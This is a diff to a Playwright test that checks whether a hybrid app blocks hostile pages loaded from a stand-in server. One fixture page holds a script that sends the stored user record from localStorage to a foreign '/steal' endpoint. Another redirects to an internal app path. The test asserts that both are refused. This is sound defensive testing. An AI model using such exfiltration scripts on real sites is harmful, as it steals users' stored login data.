@@ -1,5 +1,5 @@
 import type { FrameLocator, Page } from '@playwright/test'
-import { test, expect, stack, storedUser, type AppOptions } from './support/fixtures'
+import { test, expect, frameRefused, stack, storedUser, type AppOptions } from './support/fixtures'
 
 const SIGNED_IN = { first: 'false', user: storedUser('1001'), skindata: 'has' }
 const LIST = '/App.php/Shops/wzlist/types/2'
@@ -47,9 +47,13 @@ document.getElementById('done').textContent=out.join('|');`),
       body: hostilePage(`new Image().src='${standIn.foreignUrl}/steal?d='+encodeURIComponent(String(localStorage.getItem('CapacitorStorage.user')));`),
     })
     standIn.scriptNext(LIST, { body: hostilePage(`location.href='${appUrl.replace(/\/$/, '')}${own}'`) })
-    const page = await openArticles(openApp)
-    await expect.poll(() => standIn.requests(LIST).length).toBe(1)
-    await page.waitForTimeout(800)
+    const page = await openApp({ prefs: SIGNED_IN })
+    const refused = frameRefused(page)
+    await page.getByRole('tab', { name: '美肤', exact: true }).click()
+    await expect(page.getByTestId('skin-card')).toBeVisible()
+    await page.getByRole('tab', { name: '美肤心得' }).click()
+    expect(await refused).toBe(appUrl.replace(/\/$/, '') + own)
+    expect(standIn.requests(LIST)).toHaveLength(1)
     expect(standIn.requests('/steal')).toHaveLength(0)
     expect(standIn.requests(own)).toHaveLength(0)
     expect(await stack(page)).toEqual(['/'])
